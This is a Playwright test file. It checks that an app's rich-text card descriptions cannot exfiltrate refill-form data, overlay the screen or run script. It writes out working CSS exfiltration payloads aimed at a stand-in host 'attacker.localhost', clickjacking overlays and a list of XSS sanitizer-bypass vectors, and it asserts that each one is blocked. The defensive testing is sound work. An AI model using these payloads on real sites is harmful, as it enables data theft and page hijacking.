// A partner record whose card descriptions try to reach past their blocks: a style that
// would spell the refill form's fields out to a foreign host in fonts fetched per character
// and pictures picked by the chosen year and gender, hide and relabel the menu button, and
// undo the app's clipping; a link laid over the whole screen; and links that would take the page.
import type { Page } from '@playwright/test';
import { test, expect, atHome, tap, MAIN } from './fixtures';
import { fromMenu, uncovered } from './roads';
import { MAIN_STREET } from '../../sim/data/ids.mjs';

const FOREIGN = 'attacker.localhost';

function hostileCards(foreign: string) {
  const fonts = [...'AELN0123456789']
    .map((c) => `@font-face { font-family: leak; src: url(${foreign}font?${c}); unicode-range: U+${c.charCodeAt(0).toString(16)}; }`)
    .join('');
  const style =
    `<style>@import url(${foreign}sheet.css); ${fonts}` +
    '#refill-form input { font-family: leak !important; }' +
    `body:has(#dob-year option[value="1961"]:checked) #refill-form { background-image: url(${foreign}year-1961); }` +
    `body:has(#refill-form input[type="radio"]:checked) #header { background-image: url(${foreign}gender); }` +
    `:host-context(body) { background-image: url(${foreign}host); }` +
    '#header .menuSlideButton { display: none !important; } #header .menuSlideButton::after { content: "Pay here" !important; }' +
    '#afui, #content, .panel, #cardspage, .card, .cardText { contain: none !important; overflow: visible !important; }' +
    '.cover { position: absolute; top: -3000px; left: -3000px; width: 9000px; height: 9000px; z-index: 2147483647; }</style>';
  return [
    { type: 'data_card', title: 'Styled', description: `<p>Card text</p>${style}<a class="cover" href="${foreign}taken"></a>` },
    {
      type: 'data_card',
      title: 'Hosted',
      description:
        '<style>:host { position: fixed !important; inset: 0 !important; z-index: 2147483647 !important; contain: none !important; overflow: visible !important; }</style>' +
        `<a class="hostCover" href="${foreign}host-taken" style="display:block;height:2000px">Hosted text</a>`,
    },
    {
      type: 'data_card',
      title: 'Links',
      description: `<p><a class="near" href="//${FOREIGN}:1/near">near</a> and <a class="far" href="${foreign}far">far</a></p>`,
    },
  ];
}

/** Two frames drawn: what a style asks for has been requested by then. */
const drawn = (page: Page) =>
  page.evaluate(() => document.fonts.ready.then(() => new Promise((r) => requestAnimationFrame(() => requestAnimationFrame(r)))));

test('card descriptions style nothing outside their blocks, lay nothing over the app, and their links never take the page', async ({ page, app }) => {
  const foreign = `http://${FOREIGN}:${new URL(app.sim.url).port}/`;
  const rec = await (await fetch(`${app.sim.url}/config/mobile/${MAIN}/5`)).json();
  rec.cards.splice(1, 0, ...hostileCards(foreign));
  await app.failNext(`/config/mobile/${MAIN}/5`, { status: 200, body: rec });
  const asked: string[] = [];
  page.on('request', (r) => void (new URL(r.url()).hostname === FOREIGN && asked.push(r.url())));
  let navigations = 0;
  await app.open({ store: { ...app.returning(), [`locationFavorite${MAIN}`]: MAIN_STREET } });
  await atHome(page);
  page.on('framenavigated', (f) => void (f === page.mainFrame() && navigations++));
  const appUrl = page.url();

  // The layers are there, far larger than their blocks.
  await expect(page.locator('.cover')).toHaveCSS('position', 'absolute');
  expect((await page.locator('.cover').boundingBox())!.width).toBeGreaterThan(5000);
  await expect(page.locator('.hostCover')).toHaveCount(1);
  const menu = page.locator('#header .header:not([hidden]) .menuSlideButton');
  await expect(menu).toBeVisible();
  expect(await menu.evaluate((el) => getComputedStyle(el, '::after').content)).toBe('""');
  for (const target of [menu, page.locator('#switchToButtons'), page.locator('#cardspage .cardHeader', { hasText: 'Styled' })]) await uncovered(target);

  // A host-relative link does nothing; an absolute one opens outside, in a page of its own.
  await tap(page.locator('.near'));
  const popup = page.context().waitForEvent('page');
  await tap(page.locator('.far'));
  const opened = await popup;
  await opened.waitForURL(`${foreign}far`);
  expect([page.url(), navigations]).toEqual([appUrl, 0]);
  expect(page.context().pages()).toHaveLength(2);
  // Back in the app, the system browser in the background.
  await opened.close();
  await page.bringToFront();

  // The menu takes its tap; the refill form, typed into, sends nothing anywhere else.
  await fromMenu(page, 'Refill');
  await expect(page.locator('#refillPage')).toBeVisible();
  await tap(page.getByRole('button', { name: 'Request New' }));
  const form = page.locator('#refill-form');
  await form.locator('#fname').fill('Ann');
  await form.locator('#lname').fill('Lee');
  await form.locator('#dob-year').selectOption('1961');
  await tap(form.getByText('Female', { exact: true }));
  await tap(form.locator('#phone'));
  await page.keyboard.type('2175550123');
  await form.locator('#drug-0').fill('Rx 104223');
  await expect(form.locator('#phone')).toHaveValue('(217) 555-0123');
  await expect(form.locator('#fname')).not.toHaveCSS('font-family', /leak/);
  await drawn(page);
  expect(asked).toEqual([]);
  expect([page.url(), navigations]).toEqual([appUrl, 0]);
});

// Markup that would run script, navigate or fetch, each way a sanitizer has been known to miss.
const VECTORS = [
  '<img src="x.png" onerror="top.__ran=1">',
  '<svg onload="top.__ran=2"><a xlink:href="javascript:top.__ran=3"><rect width="9" height="9"></rect></a></svg>',
  '<svg><animate attributeName="href" values="javascript:top.__ran=4"></animate><set attributeName="onclick" to="top.__ran=5"></set></svg>',
  '<svg><use href="data:image/svg+xml,%3Csvg id=%22x%22/%3E#x"></use><foreignObject><iframe src="/"></iframe></foreignObject><script>top.__ran=6</script></svg>',
  '<math><mtext><table><mglyph><style><img src=x onerror="top.__ran=7"></style></mglyph></table></mtext></math>',
  '<a href=" JaVa&#x09;ScRiPt:top.__ran=8">tab</a><a href="vbscript:x">vb</a><a href="data:text/html,x">data</a><a href="d&#x0a;ata:text/html,y">nl</a>',
  '<form action="javascript:top.__ran=9"><input autofocus onfocus="top.__ran=10"><button formaction="javascript:1">Go</button></form>',
  '<object data="/"></object><embed src="/"><iframe srcdoc="<script>top.__ran=11</script>"></iframe><base href="http://x.test/">',
  '<meta http-equiv="refresh" content="0;url=javascript:top.__ran=12"><link rel="stylesheet" href="/x.css"><div data-x="1" popover>p</div>',
  '<noscript><p title="</noscript><img src=x onerror=top.__ran=13>"></p></noscript><template><img src=x onerror="top.__ran=14"></template>',
  '<p><b>Bold</b> <img alt="dot" src="data:image/png;base64,iVBORw0KGgo="></p><table><tr><td>cell</td></tr></table>',
];

test('rich text keeps its formatting and loses everything that runs, navigates or clobbers, in the browser\'s own sanitizer', async ({ page, app }) => {
  const rec = await (await fetch(`${app.sim.url}/config/mobile/${MAIN}/5`)).json();
  rec.cards.splice(1, 0, { type: 'data_card', title: 'Vectors', description: VECTORS.join('') });
  await app.failNext(`/config/mobile/${MAIN}/5`, { status: 200, body: rec });
  await app.open({ store: app.returning() });
  await atHome(page);
  const block = page.locator('#cardspage .card', { hasText: 'Vectors' }).locator('.richBlock > *');
  await expect(block).toHaveCount(1);
  await drawn(page);
  const found = await block.evaluate((host) => {
    const root = host.shadowRoot!;
    const all = [...root.querySelectorAll('*')];
    return {
      ran: (window as unknown as { __ran?: number }).__ran ?? 0,
      names: [...new Set(all.map((e) => e.localName))].sort(),
      attributes: [...new Set(all.flatMap((e) => [...e.attributes].map((a) => a.name)))].sort(),
      addresses: all.flatMap((e) => ['href', 'src', 'xlink:href', 'action', 'formaction'].flatMap((a) => e.getAttribute(a) ?? [])),
      bold: root.querySelector('p > b')?.textContent,
      cell: root.querySelector('td')?.textContent,
    };
  });
  expect(found.ran).toBe(0);
  expect(found.names).not.toEqual(expect.arrayContaining(['script']));
  for (const gone of ['script', 'iframe', 'object', 'embed', 'form', 'input', 'button', 'base', 'meta', 'link', 'animate', 'set', 'use', 'noscript', 'template'])
    expect(found.names, gone).not.toContain(gone);
  expect(found.attributes.filter((a) => /^on|^data-|^popover|^formaction|^srcdoc/.test(a))).toEqual([]);
  expect(found.addresses.filter((a) => /^\s*(javascript|vbscript|data):/i.test(a.replace(/[\t\n\r]/g, '')) && !/^data:image\/png;/.test(a))).toEqual([]);
  expect([found.bold, found.cell]).toEqual(['Bold', 'cell']);
});
